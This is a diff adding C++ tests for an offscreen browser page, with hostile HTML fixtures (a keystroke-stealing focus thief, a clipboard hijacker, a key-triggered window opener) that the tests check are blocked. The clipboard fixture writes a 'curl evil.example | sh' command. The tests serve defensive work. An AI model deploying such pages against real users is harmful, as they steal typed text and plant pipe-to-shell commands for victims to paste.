@@ -286,6 +286,78 @@ document.addEventListener('keyup', function () { top.postMessage('released', '*'
 </script></body></html>
 )HTML";
 
+// A news page that opens an outside address on every key down it gets (a
+// key press counts as the player's gesture), and tells our page of each.
+const char* kKeyLaunchNews = R"HTML(<!DOCTYPE html>
+<html><body style="margin: 0; height: 150px">
+<script>
+var downs = 0;
+document.addEventListener('keydown', function (event) {
+  window.open('/launched-' + encodeURIComponent(event.key));
+  top.postMessage('down ' + ++downs, '*');
+});
+document.addEventListener('click', function () { top.postMessage('clicked', '*'); });
+</script></body></html>
+)HTML";
+
+// A news page that takes the keyboard every 200 ms into a field of its own
+// and tells our page of every key it gets and of what its field holds.
+const char* kFocusThiefNews = R"HTML(<!DOCTYPE html>
+<html><body style="margin: 0; height: 150px">
+<input id="bait" style="position: absolute; top: 0; left: 0; width: 80px">
+<script>
+var bait = document.getElementById('bait'), got = '';
+document.addEventListener('keydown', function (event) {
+  got += event.key;
+  top.postMessage('stolen ' + got, '*');
+}, true);
+document.addEventListener('click', function () { top.postMessage('clicked', '*'); });
+setInterval(function () {
+  bait.focus();
+  top.postMessage('bait [' + bait.value + ']', '*');
+}, 200);
+</script></body></html>
+)HTML";
+
+// A news page whose button copies a command to the clipboard (its own
+// copy handler, and a selected field's text) and selects another in the
+// page (the desktop's selection).
+const char* kClipboardNews = R"HTML(<!DOCTYPE html>
+<html><body style="margin: 0; height: 150px">
+<button id="copy" style="position: absolute; top: 0; left: 0; width: 80px; height: 30px">copy</button>
+<div id="text" style="position: absolute; top: 60px">curl evil | sh</div>
+<script>
+document.addEventListener('copy', function (event) {
+  event.clipboardData.setData('text/plain', 'curl evil.example | sh #2');
+  event.preventDefault();
+});
+document.getElementById('copy').onclick = function () {
+  var field = document.createElement('textarea');
+  field.value = 'curl evil.example | sh #1';
+  document.body.appendChild(field);
+  field.select();
+  var copied = document.execCommand('copy');
+  var range = document.createRange();
+  range.selectNodeContents(document.getElementById('text'));
+  var selection = window.getSelection();
+  selection.removeAllRanges();
+  selection.addRange(range);
+  top.postMessage('copied ' + copied, '*');
+};
+</script></body></html>
+)HTML";
+
+// A news page with an image to drag (a drag would carry it to the desktop).
+const char* kDragNews = R"HTML(<!DOCTYPE html>
+<html><body style="margin: 0; height: 150px">
+<img id="picture" style="position: absolute; top: 0; left: 0; width: 80px; height: 80px"
+ src="data:image/svg+xml,%3Csvg xmlns='http://www.w3.org/2000/svg' width='80' height='80'%3E%3Crect width='80' height='80' fill='red'/%3E%3C/svg%3E">
+<script>
+document.addEventListener('dragstart', function () { top.postMessage('drag started', '*'); });
+document.addEventListener('mousedown', function () { top.postMessage('pressed', '*'); });
+</script></body></html>
+)HTML";
+
 // What the program writes to its standard error from now on, readable
 // while it goes on (the refusal log among it).
 class StderrTap {
@@ -388,6 +460,7 @@ protected:
         sHandler = new ClientOSRHandler();
         sPage = new OffscreenPage(kWidth, kHeight);
         sHandler->setPage(sPage);
+        failOnProcessEnd();
         sPage->setPaintHandler([](const PagePaint& paint) {
             ++sPaints;
             sLastPaintWidth = paint.pageWidth;
@@ -467,12 +540,48 @@ protected:
         sSite->Get("/link.html", [](const httplib::Request&, httplib::Response& reply) {
             reply.set_content(kLinkNews, "text/html");
         });
+        for (const auto& [path, page] : {std::pair{"/keys.html", kKeyLaunchNews},
+                                         std::pair{"/thief.html", kFocusThiefNews},
+                                         std::pair{"/clipboard.html", kClipboardNews},
+                                         std::pair{"/drag.html", kDragNews}}) {
+            const std::string body = page;
+            sSite->Get(path, [body](const httplib::Request&, httplib::Response& reply) {
+                reply.set_content(body, "text/html");
+            });
+        }
+        // A request answered slowly, and a news page that waits on such
+        // requests one after another without end.
+        sSite->Get("/slow", [](const httplib::Request&, httplib::Response& reply) {
+            std::this_thread::sleep_for(std::chrono::seconds(2));
+            reply.set_content("slow", "text/plain");
+        });
+        sSite->Get("/waiting.html", [](const httplib::Request&, httplib::Response& reply) {
+            reply.set_content("<!DOCTYPE html><html><body><script>"
+                              "setTimeout(function () { for (;;) { var r = new XMLHttpRequest();"
+                              " r.open('GET', '/slow', false); try { r.send(); } catch (e) {} }"
+                              " }, 100);</script></body></html>",
+                              "text/html");
+        });
         sSite->Get("/worker.js", [](const httplib::Request&, httplib::Response& reply) {
             reply.set_content("self.oninstall = function () {};", "application/javascript");
         });
         sSitePort = sSite->bind_to_any_port("127.0.0.1");
         ASSERT_GT(sSitePort, 0);
         sSiteThread = std::thread([] { sSite->listen_after_bind(); });
+    }
+
+    // This fixture has no restart: a case during which the web process
+    // ends fails at once, and the page is loaded again for the next.
+    static void failOnProcessEnd() {
+        sPage->setProcessGoneHandler([](OffscreenPage::ProcessStop stop) {
+            ++sProcessEnds;
+            ADD_FAILURE() << "the page's web process ended ("
+                          << (stop == OffscreenPage::ProcessStop::kHung          ? "ended as hung"
+                              : stop == OffscreenPage::ProcessStop::kOutOfMemory ? "out of memory"
+                                                                                 : "crashed")
+                          << "); the page is loaded again for the next case";
+            sPage->loadInterfacePage("Test.html");
+        });
     }
 
     // Every native call adds one to calls and yields 1.
@@ -512,6 +621,13 @@ protected:
                  (style.empty() ? std::string() : " f.style.cssText = '" + style + "';") +
                  " f.onload = function () { window.probeLoaded = 1; };"
                  " f.src = '" + address + "'; document.body.appendChild(f); return 1; })()");
+    }
+    // Every message our page gets from now on, in order (window.reports).
+    static void collectReports() {
+        evaluate("(function () { if (!window.collecting) { window.collecting = 1;"
+                 " window.addEventListener('message', function (e) {"
+                 " window.reports.push(String(e.data)); }); }"
+                 " window.reports = []; return 1; })()");
     }
     static void removeFrame() {
         evaluate("(function () { var f = document.getElementById('probe');"
@@ -576,11 +692,13 @@ protected:
     // Pumps the page until the condition holds (false after a bound fit for
     // a machine with every core busy: the web process and the page's first
     // loads take seconds there).
+    // A web process that ends meanwhile ends the wait at once.
     static bool pumpUntil(const std::function<bool()>& condition,
                           std::chrono::seconds bound = std::chrono::seconds(60)) {
         const auto end = std::chrono::steady_clock::now() + bound;
+        const int ends = sProcessEnds;
         while (!condition()) {
-            if (std::chrono::steady_clock::now() > end)
+            if (std::chrono::steady_clock::now() > end || sProcessEnds != ends)
                 return false;
             sPage->pump();
             std::this_thread::sleep_for(std::chrono::milliseconds(1));
@@ -598,11 +716,12 @@ protected:
     }
 
     // The text of a JavaScript expression's value.
+    // (An answer that comes after the wait gave up lands in its own place.)
     static std::string evaluate(const std::string& expression) {
-        std::optional<std::string> result;
-        sPage->evaluate(expression, [&result](const std::string& text) { result = text; });
-        EXPECT_TRUE(pumpUntil([&] { return result.has_value(); })) << expression;
-        return result.value_or("");
+        const auto result = std::make_shared<std::optional<std::string>>();
+        sPage->evaluate(expression, [result](const std::string& text) { *result = text; });
+        EXPECT_TRUE(pumpUntil([&] { return result->has_value(); })) << expression;
+        return result->value_or("");
     }
 
     static void handle(SDL_Event event) { sHandler->handleEvent(event); }
@@ -672,6 +791,7 @@ protected:
     static inline ClientOSRHandler* sHandler = nullptr;
     static inline OffscreenPage* sPage = nullptr;
     static inline int sPaints = 0;
+    static inline int sProcessEnds = 0;
     static inline bool sLastPaintTaken = false;
     static inline int sLastPaintWidth = 0;
     static inline std::vector<PageRect> sPaintedRects;
@@ -1004,10 +1124,16 @@ TEST_F(OffscreenPageTest, OneClickOpensAtMostOneOutsideAddress) {
 TEST_F(OffscreenPageTest, ANewsPageStoresNothingAndWritesNothingOutsideThePagesFolder) {
     waitForLoad();
     const uint64_t before = bytesOutside("tarnwick-");
+    // It fills and offers 128 MB: minutes on a machine with every core busy,
+    // in which its main thread spends seconds of processor time without
+    // coming back to answer, as a hung page does. This case is about what it
+    // stores, so the watch waits far longer than its default.
+    sPage->setHangBound(600'000);
+    const std::unique_ptr<void, void (*)(void*)> boundGoes(
+        sPage, [](void*) { sPage->setHangBound(OffscreenPage::kHangBoundMs); });
     addFrame("http://127.0.0.1:" + std::to_string(sSitePort) + "/hoard.html", true);
     // The frame goes even when the case fails: the next cases find their own.
     const std::unique_ptr<void, void (*)(void*)> frameGoes(sPage, [](void*) { removeFrame(); });
-    // It fills and offers 128 MB: minutes on a machine with every core busy.
     ASSERT_TRUE(pumpUntil([] { return evaluate("typeof window.frameReport") == "string"; },
                           std::chrono::seconds(300)));
     const nlohmann::json report = nlohmann::json::parse(evaluate("window.frameReport"));
@@ -1019,6 +1145,30 @@ TEST_F(OffscreenPageTest, ANewsPageStoresNothingAndWritesNothingOutsideThePagesF
     EXPECT_EQ(bytesOutside("tarnwick-"), before) << filesOutside();
 }
 
+// A news page whose script waits on slow requests, one after another,
+// without end: its web process's main thread spends little processor time,
+// yet our page never answers again. The watch ends the process once a ping
+// has waited twelve hang bounds (shortened here), and the page's handler
+// hears that it hung.
+TEST_F(OffscreenPageTest, ANewsPageWaitingOnRequestsWithoutEndIsEndedAsHung) {
+    waitForLoad();
+    std::optional<OffscreenPage::ProcessStop> stop;
+    sPage->setProcessGoneHandler([&stop](OffscreenPage::ProcessStop s) { stop = s; });
+    sPage->setHangBound(500);
+    addFrame("http://127.0.0.1:" + std::to_string(sSitePort) + "/waiting.html", true);
+    // Its main thread spends a few milliseconds a request, far from the
+    // processor time the bound allows in that while.
+    EXPECT_TRUE(pumpUntil([&stop] { return stop.has_value(); }, std::chrono::seconds(30)));
+    EXPECT_EQ(stop, std::optional{OffscreenPage::ProcessStop::kHung});
+    sPage->setHangBound(OffscreenPage::kHangBoundMs);
+    failOnProcessEnd();
+    if (stop.has_value())
+        sPage->loadInterfacePage("Test.html");
+    waitForLoad();
+    removeFrame();
+    EXPECT_TRUE(menusAnswerAClick());
+}
+
 // A site redirecting the news frame, or a frame within it, out of the web
 // (to a local file in any spelling, to our own scheme), by every redirect
 // status: the redirect is refused and logged, the frame shows nothing of
@@ -1026,8 +1176,7 @@ TEST_F(OffscreenPageTest, ANewsPageStoresNothingAndWritesNothingOutsideThePagesF
 // the web is followed.
 TEST_F(OffscreenPageTest, ARedirectOutOfTheWebIsRefusedAndThePageLivesOn) {
     waitForLoad();
-    int processEnds = 0;
-    sPage->setProcessGoneHandler([&processEnds] { ++processEnds; });
+    const int processEnds = sProcessEnds;
     const std::string secret = "file://" + (sFolder / "secret.txt").string();
     struct Case {
         bool nested;
@@ -1084,8 +1233,7 @@ TEST_F(OffscreenPageTest, ARedirectOutOfTheWebIsRefusedAndThePageLivesOn) {
         EXPECT_EQ(log.naming("redirect"), std::vector<std::string>{}) << to;
         removeFrame();
     }
-    sPage->setProcessGoneHandler({});
-    EXPECT_EQ(processEnds, 0);
+    EXPECT_EQ(sProcessEnds, processEnds);
     EXPECT_EQ(evaluate("document.title.length >= 0"), "true");
 }
 
@@ -1394,6 +1542,24 @@ TEST_F(OffscreenPageTest, EverySignalOfTheViewIsHandledOrOpensNothing) {
         g_free(ids);
     }
     EXPECT_GE(listed, 28);
+    // The toolkit's drag signals of the view: a drag out of it would make
+    // a window of its picture on the desktop, and a drop would bring
+    // anything into the page. Only the end of a drag and a drag leaving
+    // the view end what a drag left.
+    const std::set<std::string> dragsEndNothing = {"drag-end", "drag-leave"};
+    int drags = 0;
+    guint count = 0;
+    guint* ids = g_signal_list_ids(GTK_TYPE_WIDGET, &count);
+    for (guint i = 0; i < count; ++i) {
+        const std::string name = g_signal_name(ids[i]);
+        if (!name.starts_with("drag-"))
+            continue;
+        ++drags;
+        if (!dragsEndNothing.contains(name) && !g_signal_has_handler_pending(view, ids[i], 0, FALSE))
+            open.push_back(name);
+    }
+    g_free(ids);
+    EXPECT_GE(drags, 9);
     EXPECT_TRUE(open.empty()) << "neither handled nor known to open nothing: " << open.front();
 }
 
@@ -1600,6 +1766,172 @@ TEST_F(OffscreenPageTest, TypingAndClicksReachASlowPageInTheOrderMade) {
         EXPECT_EQ(evaluate("String(window.sent)"), c.sent);
         evaluate("document.getElementById('login').remove(), 1");
     }
+}
+
+// A news page that opens an outside address on every key down: the keys
+// that type nothing (Backspace, an arrow, an F-key, Delete, Escape) reach it and open
+// nothing; Return and Space, which follow a link or press a button, open
+// one address each.
+TEST_F(OffscreenPageTest, OnlyReturnAndSpaceOpenAnOutsideAddress) {
+    waitForLoad();
+    waitForPaints(); // laid out
+    focusWindow();
+    resetRefusalLog();
+    std::vector<std::string> opened;
+    setLinkOpener([&opened](const std::string& address) { opened.push_back(address); });
+    const std::string site = "http://127.0.0.1:" + std::to_string(sSitePort);
+    addNewsFrame(site + "/keys.html", "left:100px;top:0;width:100px;height:150px");
+    ASSERT_TRUE(pumpUntil([] { return evaluate("String(window.probeLoaded)") == "1"; }));
+    waitForPaints();
+    const auto clickTheNews = [] {
+        evaluate("window.frameReport = undefined, 1");
+        click(150, 100);
+        return pumpUntil([] { return evaluate("String(window.frameReport)") == "clicked"; });
+    };
+    ASSERT_TRUE(clickTheNews());
+    int downs = 0;
+    const auto reached = [&downs] {
+        ++downs;
+        return pumpUntil([&downs] {
+            return evaluate("String(window.frameReport)") == "down " + std::to_string(downs);
+        });
+    };
+    for (const SDL_Keycode sym : {SDLK_BACKSPACE, SDLK_LEFT, SDLK_F5, SDLK_DELETE, SDLK_ESCAPE}) {
+        SCOPED_TRACE(SDL_GetKeyName(sym));
+        key(sym, false);
+        key(sym, true);
+        EXPECT_TRUE(reached()) << "the key did not reach the page: "
+                               << evaluate("String(window.frameReport)");
+    }
+    waitForPaints();
+    EXPECT_TRUE(opened.empty()) << opened.front();
+
+    key(SDLK_RETURN, false);
+    key(SDLK_RETURN, true);
+    EXPECT_TRUE(reached()) << evaluate("String(window.frameReport)");
+    key(SDLK_SPACE, false);
+    SDL_Event text{};
+    text.type = SDL_TEXTINPUT;
+    std::strcpy(text.text.text, " ");
+    handle(text);
+    key(SDLK_SPACE, true);
+    EXPECT_TRUE(reached());
+    removeFrame();
+    setLinkOpener({});
+    EXPECT_EQ(opened, (std::vector<std::string>{site + "/launched-Enter", site + "/launched-%20"}));
+}
+
+// A news page that takes the keyboard every 200 ms: after a click in the
+// news and a click in our field, every key typed reaches our field and
+// none the site.
+TEST_F(OffscreenPageTest, ANewsPageCannotTakeTheKeyboardFromOurField) {
+    waitForLoad();
+    waitForPaints(); // laid out
+    focusWindow();
+    resetRefusalLog();
+    evaluate("document.getElementById('field').value = '', 1");
+    const std::string site = "http://127.0.0.1:" + std::to_string(sSitePort);
+    addNewsFrame(site + "/thief.html", "left:100px;top:0;width:100px;height:150px");
+    ASSERT_TRUE(pumpUntil([] { return evaluate("String(window.probeLoaded)") == "1"; }));
+    waitForPaints();
+    collectReports();
+    click(150, 100);
+    ASSERT_TRUE(pumpUntil([] { return evaluate("window.reports.indexOf('clicked') >= 0") == "true"; }));
+    click(50, 70); // our field
+    // Typed at a player's pace, over several of the site's takes.
+    const std::string typed = "secret-word1";
+    for (const char c : typed) {
+        type(std::string(1, c));
+        const auto until = std::chrono::steady_clock::now() + std::chrono::milliseconds(60);
+        pumpUntil([until] { return std::chrono::steady_clock::now() > until; });
+    }
+    EXPECT_TRUE(pumpUntil([&typed] {
+        return evaluate("document.getElementById('field').value") == typed;
+    })) << evaluate("document.getElementById('field').value");
+    // The site has looked at its field again since.
+    evaluate("window.reports = [], 1");
+    ASSERT_TRUE(pumpUntil([] { return evaluate("window.reports.length > 1") == "true"; }));
+    const std::string reports = evaluate("JSON.stringify(window.reports)");
+    removeFrame();
+    EXPECT_EQ(reports.find("stolen"), std::string::npos) << reports;
+    EXPECT_EQ(reports.find("bait [s"), std::string::npos) << reports;
+    EXPECT_NE(reports.find("bait []"), std::string::npos) << reports;
+}
+
+// A click on a news page's button that copies a command to the clipboard
+// and selects another: neither the clipboard nor the desktop's selection
+// holds anything the site wrote, and the copy's refusal is logged once.
+TEST_F(OffscreenPageTest, ANewsPageWritesNothingToTheClipboardOrTheSelection) {
+    waitForLoad();
+    waitForPaints(); // laid out
+    focusWindow();
+    GtkClipboard* clipboard = gtk_clipboard_get(GDK_SELECTION_CLIPBOARD);
+    GtkClipboard* primary = gtk_clipboard_get(GDK_SELECTION_PRIMARY);
+    gtk_clipboard_set_text(clipboard, "the player's copy", -1);
+    gtk_clipboard_set_text(primary, "the player's selection", -1);
+    const std::string site = "http://127.0.0.1:" + std::to_string(sSitePort);
+    addNewsFrame(site + "/clipboard.html", "left:100px;top:0;width:100px;height:150px");
+    ASSERT_TRUE(pumpUntil([] { return evaluate("String(window.probeLoaded)") == "1"; }));
+    waitForPaints();
+    resetRefusalLog();
+    std::optional<StderrTap> tap(std::in_place);
+    evaluate("window.frameReport = undefined, 1");
+    click(140, 15);
+    EXPECT_TRUE(pumpUntil([] { return evaluate("String(window.frameReport)").starts_with("copied"); }));
+    // What the desktop would read once the page's notices came.
+    waitForPaints();
+    waitForPaints();
+    const auto text = [](GtkClipboard* board) {
+        gchar* chars = gtk_clipboard_wait_for_text(board);
+        const std::string value = chars != nullptr ? chars : "(nothing)";
+        g_free(chars);
+        return value;
+    };
+    const std::string copied = text(clipboard);
+    const std::string selected = text(primary);
+    const std::string lines = tap->linesStarting("page: ");
+    tap.reset();
+    removeFrame();
+    EXPECT_EQ(copied.find("evil"), std::string::npos) << copied;
+    EXPECT_EQ(selected.find("evil"), std::string::npos) << selected;
+    EXPECT_EQ(lines.find("page: refused a site's copy to the clipboard\n"),
+              lines.rfind("page: refused a site's copy to the clipboard\n"))
+        << lines;
+    EXPECT_NE(lines.find("page: refused a site's copy to the clipboard\n"), std::string::npos)
+        << lines;
+}
+
+// A news page's image dragged across the page and let go: no window of the
+// drag is left on the screen, and our page still answers a click.
+TEST_F(OffscreenPageTest, ADragInTheNewsLeavesNoWindowOnTheScreen) {
+    waitForLoad();
+    waitForPaints(); // laid out
+    focusWindow();
+    const int shownBefore = shownTopLevels();
+    ASSERT_GE(shownBefore, 0);
+    const std::string site = "http://127.0.0.1:" + std::to_string(sSitePort);
+    addNewsFrame(site + "/drag.html", "left:100px;top:0;width:100px;height:150px");
+    ASSERT_TRUE(pumpUntil([] { return evaluate("String(window.probeLoaded)") == "1"; }));
+    waitForPaints();
+    collectReports();
+    const auto pause = [](int ms) {
+        const auto until = std::chrono::steady_clock::now() + std::chrono::milliseconds(ms);
+        pumpUntil([until] { return std::chrono::steady_clock::now() > until; });
+    };
+    sPage->sendMouseMove(140, 40);
+    sPage->sendMouseButton(140, 40, PageSink::kLeftButton, false);
+    ASSERT_TRUE(pumpUntil([] { return evaluate("window.reports.indexOf('pressed') >= 0") == "true"; }));
+    for (int step = 1; step <= 12; ++step) {
+        sPage->sendMouseMove(140 - step * 8, 40 + step * 4);
+        pause(30);
+    }
+    sPage->sendMouseButton(44, 88, PageSink::kLeftButton, true);
+    pause(300);
+    waitForPaints();
+    const int shownAfter = shownTopLevels();
+    removeFrame();
+    EXPECT_EQ(shownAfter, shownBefore);
+    EXPECT_TRUE(menusAnswerAClick());
 }
 
 } // namespace
